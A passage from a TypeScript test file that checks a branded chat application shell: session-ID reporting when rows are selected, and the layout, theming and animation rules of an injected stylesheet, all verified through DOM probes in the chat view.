      await expect.poll(() => (pushed.at(-1) as { sessionId?: string }).sessionId).toBe('pushed-3');
      // Changes the reading does not show tell nothing. The page's own reading is due within the spacing, on
      // a timer set before the quiet one's; the next change it shows is told after anything those readings told.
      const quiet = `new Promise((resolve) => setTimeout(() => resolve(true), ${LAYOUT_READ_SPACING_MS * 2}))`;
      await inView(chat, quiet);
      const told = pushed.length;
      for (let i = 0; i < 5; i++) await inView(chat, `document.body.append(document.createElement('i')); true`);
      await inView(chat, quiet);
      await inView(chat, `document.querySelector('.x_sessionRow_y').setAttribute('data-row-key', 'session:pushed-4'); true`);
      await expect.poll(() => (pushed.at(-1) as { sessionId?: string }).sessionId).toBe('pushed-4');
      expect(pushed.length).toBe(told + 1);
    } finally {
      window.contents.push = push;
      chat.close({ detachFirst: true });
    }
  });

  it('reports the selected session once per change, and the stored one without a selected row', async () => {
    const { chat, sessions } = await brandedChat();
    await inView(chat, `localStorage.setItem('zor.sessions.current', JSON.stringify({ sessionId: 'stored-1' })); true`);
    await runFrameScript(chat.current()!.contents, nirkaBrandScript);
    await expect.poll(() => sessions.at(-1)).toBe('stored-1');
    await inView(
      chat,
      `(() => { const row = document.createElement('div'); row.className = 'x_sessionRow_y'; row.setAttribute('data-row-key', 'session:picked-2'); row.setAttribute('aria-selected', 'true'); document.body.append(row); return true; })()`,
    );
    await expect.poll(() => sessions.at(-1)).toBe('picked-2');
    await runFrameScript(chat.current()!.contents, nirkaBrandScript);
    await inView(chat, `document.querySelector('.x_sessionRow_y').setAttribute('aria-selected', 'true'); true`);
    // The next session picked is reported after any report of those two.
    await inView(chat, `document.querySelector('.x_sessionRow_y').setAttribute('data-row-key', 'session:picked-3'); true`);
    await expect.poll(() => sessions.at(-1)).toBe('picked-3');
    expect(sessions.filter((id) => id === 'picked-2')).toHaveLength(1);
    chat.close({ detachFirst: true });
  });
});

describe('the chat shell stylesheet in the chat page', () => {
  const sized = async (chat: ZorChatView, width: number) => {
    chat.setBounds({ x: 0, y: 0, width, height: 500 });
    await expect.poll(() => inView(chat, 'innerWidth')).toBe(width);
  };
  const probe = (chat: ZorChatView, html: string, code: string) =>
    inView(
      chat,
      `(() => {
        const frame = document.querySelector('[class*="frame"]');
        const box = document.createElement('div');
        box.id = 'probe';
        box.innerHTML = ${JSON.stringify(html)};
        frame.append(box);
        const answer = (${code})(box, frame);
        box.remove();
        return answer;
      })()`,
    );
  const width = (selector: string) => `(box) => getComputedStyle(box.querySelector(${JSON.stringify(selector)})).width`;

  it("sizes the right panel, full-screen panel and menus by the view, and hides engine marks but the persona's", async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show({ x: 0, y: 0, width: 1000, height: 500 });
    await sized(chat, 1000);
    const beside = '<div data-sidebar-right-panel="docked" data-sidebar-right-open="true" style="position:absolute"></div>';
    // (1000 + 52) × 0.38 = 399.76, laid out in 1/64 px.
    expect(parseFloat(String(await probe(chat, beside, width('[data-sidebar-right-panel]'))))).toBeCloseTo(399.76, 1);
    const full = '<div data-sidebar-right-panel="fullscreen" style="position:absolute"></div>';
    expect(
      await probe(
        chat,
        full,
        `(box, frame) => { frame.removeAttribute('data-nirka-sidebar-closed'); return getComputedStyle(box.firstChild).width; }`,
      ),
    ).toBe('720px');
    expect(
      await probe(
        chat,
        full,
        `(box, frame) => { const was = frame.getAttribute('data-nirka-sidebar-closed'); frame.setAttribute('data-nirka-sidebar-closed', 'true'); const w = getComputedStyle(box.firstChild).width; if (was === null) frame.removeAttribute('data-nirka-sidebar-closed'); else frame.setAttribute('data-nirka-sidebar-closed', was); return w; }`,
      ),
    ).toBe('1000px');
    const menu = (content: number) =>
      `<div role="menu" data-context-menu style="position:absolute"><span style="display:inline-block;width:${content}px">x</span></div>`;
    expect(await probe(chat, menu(700), width('[role="menu"]'))).toBe('500px');
    expect(await probe(chat, menu(120), width('[role="menu"]'))).toBe('300px');
    const marks = '<span data-slot="sidebar.brand.mark"><svg class="engine"></svg><svg data-nirka-mark="true"></svg></span>';
    expect(await probe(chat, marks, `(box) => [...box.querySelectorAll('svg')].map((svg) => getComputedStyle(svg).display)`)).toEqual([
      'none',
      'inline',
    ]);
    const toggle = '<button data-sidebar-toggle>t</button>';
    expect(
      await probe(
        chat,
        toggle,
        `(box) => { let pressed = 0; box.firstChild.addEventListener('click', () => pressed++); box.firstChild.click(); return [getComputedStyle(box.firstChild).display, pressed]; }`,
      ),
    ).toEqual(['none', 1]);
    await sized(chat, 1300);
    expect(await probe(chat, beside, width('[data-sidebar-right-panel]'))).toBe('491px');
    await sized(chat, 400);
    expect(await probe(chat, menu(700), width('[role="menu"]'))).toBe('376px');
    chat.close({ detachFirst: true });
  });

  it('hides the input card under an approval card, step bodies while a turn runs, and keeps only the sidebar in a narrow view', async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show(BOUNDS);
    const composer =
      '<div class="a_composerStack_b"><div class="c_inputCard_d">input</div><div data-approval-key="k1">approve?</div></div>';
    expect(
      await probe(
        chat,
        composer,
        `(box) => [getComputedStyle(box.querySelector('[class*="inputCard"]')).display, getComputedStyle(box.firstChild).overflow]`,
      ),
    ).toEqual(['none', 'visible']);
    expect(
      await probe(
        chat,
        '<div class="a_composerStack_b"><div class="c_inputCard_d">input</div></div>',
        `(box) => getComputedStyle(box.querySelector('[class*="inputCard"]')).display`,
      ),
    ).not.toBe('none');
    const steps = '<div data-step-process data-group-expanded-mode="auto"><div data-step-process-body>body</div></div>';
    const bodyShown = `(box) => getComputedStyle(box.querySelector('[data-step-process-body]')).display`;
    expect(await probe(chat, `<div data-chat-running="true"></div>${steps}`, bodyShown)).toBe('none');
    expect(await probe(chat, `<div data-chat-running="true" data-holding="true"></div>${steps}`, bodyShown)).not.toBe('none');
    expect(await probe(chat, steps, bodyShown)).not.toBe('none');
    await sized(chat, 340);
    const layout = await inView(
      chat,
      `(() => { const col = document.querySelector('[class*="sidebarCol"]'); const center = document.querySelector('[class*="centerCol"]'); return [getComputedStyle(col).width, center ? getComputedStyle(center).display : 'none']; })()`,
    );
    expect(layout).toEqual(['280px', 'none']);
    chat.close({ detachFirst: true });
  });

  it('draws the hairline and outer corner, moves the grid and sidebar, parks the engine header and docks the permission note', async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show(BOUNDS);
    const pseudo = await inView(
      chat,
      `(() => { const frame = document.querySelector('[class*="frame"]'); const before = getComputedStyle(frame, '::before'); const after = getComputedStyle(frame, '::after');
        return { before: [before.position, before.borderTopWidth, before.borderTopLeftRadius, before.pointerEvents, before.zIndex, [before.top, before.right, before.bottom, before.left].join(' ')],
          after: [after.position, after.width, after.height, after.borderTopLeftRadius, after.boxShadow, after.pointerEvents, after.zIndex] }; })()`,
    );
    expect(pseudo).toEqual({
      before: ['fixed', '1px', '12px', 'none', '2147483645', '0px 0px 0px 0px'],
      after: ['fixed', '14px', '14px', '12px', 'rgb(238, 238, 238) -7px -7px 0px 7px', 'none', '2147483646'],
    });
    const motion = await inView(
      chat,
      `(() => { const t = (el) => { const s = getComputedStyle(el); return s.transitionProperty + ' ' + s.transitionDuration; };
        const frame = document.querySelector('[class*="frame"]'); const col = document.querySelector('[class*="sidebarCol"]'); const panel = document.querySelector('[data-sidebar-right-panel]');
        const modal = col.appendChild(document.createElement('div')); modal.setAttribute('data-shortcut-modal', 'sidebar'); modal.style.cssText = 'transition: opacity 1s; animation: page-own 1s infinite';
        const m = () => [t(modal), getComputedStyle(modal).animationName];
        const open = t(col); const modalOpen = m(); frame.setAttribute('data-nirka-sidebar-closed', 'true'); const closed = t(col); const modalClosed = m(); frame.removeAttribute('data-nirka-sidebar-closed'); modal.remove();
        return [t(frame), getComputedStyle(frame).transitionTimingFunction, open, closed, t(panel), getComputedStyle(panel).animationName, modalOpen, modalClosed]; })()`,
    );
    expect(motion).toEqual([
      'grid-template-columns 0.2s',
      'cubic-bezier(0.22, 1, 0.36, 1)',
      'width, min-width, max-width, opacity, transform 0.2s, 0.2s, 0.2s, 0.18s, 0.2s',
      'width, min-width, max-width, opacity, transform 0.2s, 0.2s, 0.2s, 0.14s, 0.2s',
      'none 0s',
      'none',
      // The sidebar's shortcut modal keeps only the opening transitions, and never the page's own motion.
      ['width, min-width, max-width, opacity, transform 0.2s, 0.2s, 0.2s, 0.18s, 0.2s', 'none'],
      ['none 0s', 'none'],
    ]);
    const header =
      '<header data-slot="conversation.header" class="x_wSkVaW_header"><span>Сессия</span></header><button class="wSkVaW_headerMenuButton" aria-label="Другие действия">…</button>';
    expect(
      await probe(
        chat,
        header,
        `(box) => { const h = getComputedStyle(box.firstChild); const b = box.lastChild; let pressed = 0; b.addEventListener('click', () => pressed++); b.click();
        return [h.position, h.top, h.right, h.width, h.height, h.opacity, h.pointerEvents, getComputedStyle(b).position, getComputedStyle(b).right, pressed]; }`,
      ),
    ).toEqual(['fixed', '-3px', '76px', '28px', '1px', '0', 'none', 'fixed', '76px', 1]);
    const note =
      '<div id="nirka-cua-permission-banner">старая полоса</div><div id="nirka-cua-permission-note"><span data-nirka-dot></span><p>Нужен доступ</p><button data-nirka-open>Открыть</button><button data-nirka-close>×</button></div>';
    expect(
      await probe(
        chat,
        note,
        `(box) => { const banner = getComputedStyle(box.firstChild); const n = box.lastChild; const hidden = getComputedStyle(n).visibility; n.setAttribute('data-docked', 'bottom');
        const s = getComputedStyle(n); const dot = getComputedStyle(n.querySelector('[data-nirka-dot]'));
        return [banner.display, banner.height, hidden, s.visibility, s.position, s.zIndex, s.display, s.pointerEvents, dot.width, dot.height, getComputedStyle(n.querySelector('[data-nirka-open]')).height, getComputedStyle(n.querySelector('p')).textOverflow]; }`,
      ),
    ).toEqual(['none', '0px', 'hidden', 'visible', 'fixed', '11', 'flex', 'auto', '8px', '8px', '28px', 'ellipsis']);
    chat.close({ detachFirst: true });
  });

  it("follows the engine's dark flag for the composer button, and a second insertion changes nothing", async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show(BOUNDS);
    const button = '<button class="x_uV2eYG_primary_y">send</button>';
    const colours = `(box) => { const s = getComputedStyle(box.firstChild); return [s.backgroundColor, s.color]; }`;
    expect(await probe(chat, button, colours)).toEqual(['rgb(36, 36, 36)', 'rgb(255, 255, 255)']);
    await inView(chat, `document.body.setAttribute('data-ds-dark-theme', ''); true`);
    expect(await probe(chat, button, colours)).toEqual(['rgb(255, 255, 255)', 'rgb(17, 17, 17)']);
    const snapshot = `(() => { const f = getComputedStyle(document.querySelector('[class*="frame"]')); return [f.gridTemplateColumns, f.borderTopLeftRadius, getComputedStyle(document.body).backgroundColor]; })()`;
    // The frame's columns ease over 200 ms: read them once every transition has run out.
    const settled = `Promise.all(document.getAnimations().map((a) => a.finished.catch(() => null))).then(() => ${snapshot})`;
    const before = await inView(chat, settled);
    await chat.current()!.contents.insertStyle(ZOR_CHAT_SHELL_CSS);
    expect(await inView(chat, settled)).toEqual(before);
    chat.close({ detachFirst: true });
  });
});
